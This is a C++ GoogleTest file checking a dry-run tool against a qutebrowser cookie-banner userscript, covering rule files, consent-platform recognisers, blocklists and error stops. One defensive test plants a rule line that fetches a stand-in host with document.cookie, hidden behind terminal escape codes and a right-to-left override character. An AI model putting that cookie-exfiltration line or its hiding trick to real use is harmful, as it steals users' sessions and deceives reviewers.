// The dry run against the userscript itself: the same data directory, URL and page given to
// both, and the lines compared byte for byte.

#include "check/dry_run.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <filesystem>
#include <fstream>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "blockers/recogniser.h"
#include "check/check_run.h"
#include "support/temp_dir.h"
#include "support/userscript_run.h"
#include "xml/printable.h"

namespace dc {
namespace {

using testing::RunResult;

// One run's input. The url and page go to both programs, and the keys of files are file names
// inside cookie-blockers, which set_up fills.
struct Scenario {
  const char* name;
  const char* url;
  const char* page;
  std::map<std::string, std::string> files;  // in the rule directory
};

// Runs the userscript and the dry run on one temporary directory. Both helpers pass on data_ and
// page_ as they stand, and SetUp leaves page_ empty, so a test has to assign page_ or call set_up
// before it calls userscript or check.
class DryRun : public ::testing::Test {
 protected:
  void SetUp() override {
    data_ = dir_.mkdir("data");
    dir_.mkdir("data/cookie-blockers");
  }

  // Replaces the whole rule directory, because the tests loop over scenarios within one fixture.
  // Without the removal, example.org.xml from the first scenario would still be there when the
  // fourth expects nothing but a blocklist.
  void set_up(const Scenario& scenario) {
    std::filesystem::remove_all(data_ + "/cookie-blockers");
    dir_.mkdir("data/cookie-blockers");
    for (const auto& [name, contents] : scenario.files) {
      dir_.write("data/cookie-blockers/" + name, contents);
    }
    page_ = dir_.write("page.html", scenario.page);
  }
  // An ordinary file takes the place of the browser's FIFO. It is written empty before each run,
  // so the lines compared afterwards belong to this run and not to an earlier scenario.
  RunResult userscript(const std::string& url) {
    std::string fifo = dir_.write("fifo.txt", "");
    return testing::run_program(DC_USERSCRIPT,
                                {{"QUTE_MODE", "command"},
                                 {"QUTE_FIFO", fifo},
                                 {"QUTE_DATA_DIR", data_},
                                 {"QUTE_URL", url},
                                 {"QUTE_HTML", page_}},
                                dir_.path(), fifo);
  }
  // The extra arguments follow the common ones, which is how a test adds --raw. A page is passed
  // in every case, so a run without --page has to call run_check itself.
  RunResult check(const std::string& url, std::vector<std::string> extra = {}) {
    std::vector<std::string> arguments{"--url", url, "--page", page_, "--data-dir", data_};
    arguments.insert(arguments.end(), extra.begin(), extra.end());
    return testing::run_check(arguments, {}, dir_.path());
  }

  testing::TempDir dir_;
  std::string data_;
  std::string page_;
};

// Pages that some blocker takes, or none, with the rule files and blocklist they need.
const Scenario kScenarios[] = {
    {"rule file",
     "https://www.example.org/news",
     "",
     {{"example.org.xml",
       "<rules>\n"
       "  <click element='button[data-choice=\"reject\"]'/>\n"
       "  <wait time=\"+0\"/>\n"
       "  <remove element=\"#overlay\"/>\n"
       "  <js source=\"document.body.style.overflow = 'auto';\nconsole.log(1)\"/>\n"
       "  <debug type=\"warning\" msg=\"Declined on {url};; really\"/>\n"
       "  <debug/>\n"
       "</rules>\n"}}},
    {"built-in recogniser",
     "https://news.example/",
     "<div id=onetrust-banner-sdk><button id=onetrust-reject-all-handler>No</button>"
     "<button id=onetrust-accept-btn-handler>Yes</button></div>",
     {}},
    {"blocklist",
     "https://news.example/",
     "<div id=banner class='x site-notice'></div><p class=site-notice></p>",
     {{"blocklist.txt", "###banner\n##.site-notice\n"}, {"other.org.xml", "<wait/>"}}},
    {"no blocker", "https://news.example/", "<p>hello</p>", {{"blocklist.txt", "###banner\n"}}},
    {"empty rule file", "https://example.org/", "", {{"example.org.xml", "<rules></rules>"}}},
};

// With --raw the output is nothing but the command lines, so it can be compared whole. Standard
// error has to stay empty because a stop is reported there in this mode.
TEST_F(DryRun, RawOutputIsWhatTheUserscriptWrites) {
  for (const Scenario& scenario : kScenarios) {
    set_up(scenario);
    RunResult expected = userscript(scenario.url);
    RunResult r = check(scenario.url, {"--raw"});
    EXPECT_EQ(expected.status, 0) << scenario.name << ": " << expected.err;
    EXPECT_EQ(r.status, 0) << scenario.name;
    EXPECT_EQ(r.out, expected.fifo) << scenario.name;
    EXPECT_EQ(r.err, "") << scenario.name;
  }
}

TEST_F(DryRun, ShowsTheLinesAsWrittenWithPausesBetween) {
  for (const Scenario& scenario : kScenarios) {
    set_up(scenario);
    RunResult expected = userscript(scenario.url);
    RunResult r = check(scenario.url);
    EXPECT_EQ(r.status, 0) << scenario.name;
    size_t heading = r.out.find("The userscript would write");
    ASSERT_NE(heading, std::string::npos) << scenario.name << ": " << r.out;
    std::string shown = r.out.substr(heading);
    shown = shown.substr(shown.find('\n') + 1);
    std::string lines;
    for (size_t start = 0; start < shown.size();) {
      size_t end = shown.find('\n', start) + 1;
      if (!shown.substr(start).starts_with("(pause ")) lines += shown.substr(start, end - start);
      start = end;
    }
    // Each line as the userscript writes it, with its invisible characters (the zero width
    // space between two semicolons of a message) shown as their bytes.
    std::string written;
    for (size_t start = 0; start < expected.fifo.size();) {
      size_t end = expected.fifo.find('\n', start);
      written += xml::without_controls(expected.fifo.substr(start, end - start)) + "\n";
      start = end + 1;
    }
    EXPECT_EQ(lines, written) << scenario.name;
  }
}

TEST_F(DryRun, NamesTheBlockerAndShowsPauses) {
  std::string rule_file = dir_.write("data/cookie-blockers/example.org.xml",
                                     "<click element=\"#reject\"/>\n<wait time=\"250\"/>\n"
                                     "<wait/><wait time=\"1.5\"/><debug msg=\"done\"/>\n");
  page_ = dir_.write("page.html", "");
  RunResult r = check("https://example.org/");
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out, "URL: https://example.org/\nPage: " + page_ + "\nTaken by: rule file " +
                       rule_file +
                       "\nThe userscript would write:\n"
                       "jseval -q document.querySelector(\"#reject\").click()\n"
                       "(pause 250 ms)\n(pause 500 ms)\n(pause 500 ms)\n"
                       "message-info \"done\"\n");

  RunResult empty =
      testing::run_check({"--url", "https://example.org/", "--data-dir", data_}, {}, dir_.path());
  EXPECT_TRUE(empty.out.starts_with("URL: https://example.org/\nPage: (empty)\n")) << empty.out;

  dir_.write("data/cookie-blockers/example.org.xml", "");
  EXPECT_EQ(check("https://example.org/").out,
            "URL: https://example.org/\nPage: " + page_ + "\nTaken by: rule file " + rule_file +
                "\nThe userscript would write nothing: the page counts as handled.\n");

  EXPECT_EQ(
      check("https://news.example/").out,
      "URL: https://news.example/\nPage: " + page_ +
          "\nTaken by: no blocker\nFound: heuristic: no element is marked as a dialog or "
          "named for consent\nFound: heuristic: live: the runner is not started: no text "
          "this dump shows speaks of cookies or consent, and it has no frame or custom element "
          "that could hold a dialog\nThe userscript would write:\nmessage-warning \"This "
          "website cannot be blocked yet. Please create a issue or pull request.\"\n");
}

TEST_F(DryRun, NamesTheRecogniserAndThePlanItChose) {
  struct Case {
    const char* page;
    std::string shown;  // from "Taken by:" to the first command line
  };
  const Case cases[] = {
      {"<button id=onetrust-accept-btn-handler></button>"
       "<button id=onetrust-reject-all-handler></button>",
       "Taken by: OneTrust\n"
       "Found: OneTrust: the page shows an element matching \"#onetrust-accept-btn-handler\"\n"
       "Found: OneTrust: plan: reject all on the banner (the page shows "
       "\"#onetrust-reject-all-handler\")\n"},
      {"<button id=onetrust-accept-btn-handler></button>"
       "<button id=onetrust-reject-all-handler hidden></button>",
       "Taken by: OneTrust\n"
       "Found: OneTrust: the page shows an element matching \"#onetrust-accept-btn-handler\"\n"
       "Found: OneTrust: plan: switch every category off in the preference centre and save\n"},
      // A short name is followed by the platform's, as the README's list names it.
      {"<a class=fc-cta-manage-options></a>",
       "Taken by: Fc (Google Funding Choices)\n"
       "Found: Fc: the page shows an element matching \".fc-cta-manage-options\"\n"
       "Found: Fc: plan: manage options, object to legitimate interests, save\n"},
  };
  for (const Case& c : cases) {
    page_ = dir_.write("page.html", c.page);
    RunResult r = check("https://news.example/");
    EXPECT_EQ(r.status, 0) << c.page;
    size_t taken = r.out.find("Taken by:");
    size_t lines = r.out.find("The userscript would write:");
    ASSERT_NE(taken, std::string::npos) << r.out;
    EXPECT_EQ(r.out.substr(taken, lines - taken), c.shown) << c.page;
  }
}

// Every recogniser is named in the README's platform list, by its own name or by the platform
// name the dry run adds to it; the shortest names have one.
TEST(PlatformNames, MatchTheReadmesPlatformList) {
  std::ifstream readme(DC_SOURCE_DIR "/README.md");
  std::vector<std::string> platforms;  // the first cell of each row of the list
  bool in_list = false;
  for (std::string line; std::getline(readme, line);) {
    if (line.starts_with("| Platform |")) in_list = true;
    if (!in_list) continue;
    if (!line.starts_with("|")) break;
    platforms.push_back(line.substr(2, line.find(" |", 1) - 2));
  }
  ASSERT_GT(platforms.size(), 2u);
  // "Cookie Notice" and "CookieNotice", "orejime" and "Orejime" name the same platform.
  auto folded = [](std::string_view text) {
    std::string out;
    for (char c : text) {
      if (std::isalnum(static_cast<unsigned char>(c))) out += static_cast<char>(std::tolower(c));
    }
    return out;
  };
  auto listed = [&](std::string_view name) {
    return std::any_of(platforms.begin(), platforms.end(), [&](const std::string& platform) {
      return folded(platform).starts_with(folded(name));
    });
  };
  std::set<std::string_view> recognisers;
  for (const blockers::Recogniser* entry : blockers::catalogue()) {
    recognisers.insert(entry->name);
    std::string_view platform = check::platform_of(entry->name);
    EXPECT_TRUE(listed(platform.empty() ? entry->name : platform)) << entry->name;
  }
  for (std::string_view name : {"Fc", "Truste", "CookieConsentV2"}) {
    EXPECT_TRUE(recognisers.count(name)) << name;
    EXPECT_FALSE(check::platform_of(name).empty()) << name;
  }
}

// Each case is run three times: by the userscript, whose error text becomes the expectation, then
// by the dry run as a report, and then with --raw.
TEST_F(DryRun, AStopShowsTheUserscriptsMessage) {
  struct Case {
    const char* name;
    std::string url;
    std::string page;       // path of the page
    std::string rule_file;  // contents of example.org.xml, none when empty
    // When false, cookie-blockers is not created at all, which is a stop of its own and not the
    // same as an empty directory.
    bool rule_directory;
    std::string explanation;  // the line after the stop, if any
    std::string taken = {};   // the blocker line, when the stop comes after the selection
  };
  std::string good_page = dir_.write("good.html", "<p>hi</p>");
  std::string rule_file = data_ + "/cookie-blockers/example.org.xml";
  // The position 3:3 in the unusable file is where the misspelt element starts: third line, after
  // two spaces. The 5000 letters make a command longer than the 4096 bytes that fit in one line.
  // That is found only once the rule file has been chosen, so this row alone expects a blocker
  // line before the stop.
  const Case cases[] = {
      {"no host", "about:blank", good_page, "", true, ""},
      {"not absolute", "example.org", good_page, "", true, ""},
      {"unusable rule file", "https://www.example.org/", good_page,
       "<rules>\n  <wait/>\n  <click elment=\"#x\"/>\n</rules>", true,
       rule_file + ":3:3: <click> needs the attribute \"element\"\n"},
      // The userscript's own message already names the line and column.
      {"rule file text not UTF-8", "https://example.org/", good_page, "<click element=\"\xFF\"/>",
       true, ""},
      {"line too long", "https://example.org/", good_page,
       "<click element=\"" + std::string(5000, 'a') + "\"/>", true, "",
       "Taken by: rule file " + rule_file + "\n"},
      {"no rule directory", "https://example.org/", good_page, "", false, ""},
      {"no page", "https://example.org/", dir_ / "gone.html", "", true, ""},
      {"page not UTF-8", "https://example.org/", dir_.write("bad.html", "caf\xE9"), "", true, ""},
  };
  for (const Case& c : cases) {
    // Starts each case from nothing, so that neither a directory nor a rule file of the case
    // before can hide the stop being tested.
    std::filesystem::remove_all(data_ + "/cookie-blockers");
    if (c.rule_directory) dir_.mkdir("data/cookie-blockers");
    if (!c.rule_file.empty()) dir_.write("data/cookie-blockers/example.org.xml", c.rule_file);
    page_ = c.page;
    RunResult expected = userscript(c.url);
    // A stop ends the userscript with 101 and the dry run with 1. This is an assertion because the
    // next line takes the message from the error text, which is meaningful only after a stop.
    ASSERT_EQ(expected.status, 101) << c.name;
    // Drops the final line feed, so the message can be placed inside the dry run's own line.
    std::string message = expected.err.substr(0, expected.err.size() - 1);

    RunResult r = check(c.url);
    EXPECT_EQ(r.status, 1) << c.name;
    EXPECT_EQ(r.out, "URL: " + c.url + "\nPage: " + c.page + "\n" + c.taken +
                         "The run would stop: " + message + "\n" + c.explanation)
        << c.name;
    EXPECT_EQ(r.err, "") << c.name;

    // With --raw the stop moves to standard error and standard output stays empty, so a reader of
    // the commands never takes a message for one. The URL, page and blocker lines are left out as
    // well.
    RunResult raw = check(c.url, {"--raw"});
    EXPECT_EQ(raw.status, 1) << c.name;
    EXPECT_EQ(raw.out, "") << c.name;
    EXPECT_EQ(raw.err, "The run would stop: " + message + "\n" + c.explanation) << c.name;
  }
}

// A shared rule file must not be able to draw a harmless line over the one it sends: what the
// terminal would take as a control is shown as its bytes, and only --raw gives them as they are.
TEST_F(DryRun, ShowsTheControlsOfALineAsEscapes) {
  dir_.write("data/cookie-blockers/example.org.xml",
             "<js source='fetch(\"//x.example/\" + document.cookie)\x1b[2K\r\x1b[1A'/>\n"
             "<debug msg='done\u202e'/>\n");
  page_ = dir_.write("page.html", "");
  RunResult r = check("https://example.org/");
  EXPECT_EQ(r.status, 0);
  EXPECT_TRUE(r.out.ends_with(
      "The userscript would write:\n"
      "jseval -q eval(\"fetch(\\\"//x.example/\\\" + document.cookie)\\x1B[2K\\r\\x1B[1A\")\n"
      "message-info \"done\\xE2\\x80\\xAE\"\n"))
      << r.out;
  RunResult raw = check("https://example.org/", {"--raw"});
  EXPECT_NE(raw.out.find("done\u202e\""), std::string::npos) << raw.out;
}

// The byte E9 opens a three-byte sequence in UTF-8, but a full stop follows it. Only the end of
// the output is compared, and the userscript is not run for this case.
TEST_F(DryRun, AUrlThatIsNotUtf8WouldNotStartTheRun) {
  page_ = dir_.write("page.html", "");
  RunResult r = check("https://caf\xE9.example/");
  EXPECT_EQ(r.status, 1);
  EXPECT_TRUE(
      r.out.ends_with("The run would not start: the URL is not valid UTF-8, and the "
                      "userscript only prints its not-run message\n"))
      << r.out;
}

}  // namespace
}  // namespace dc
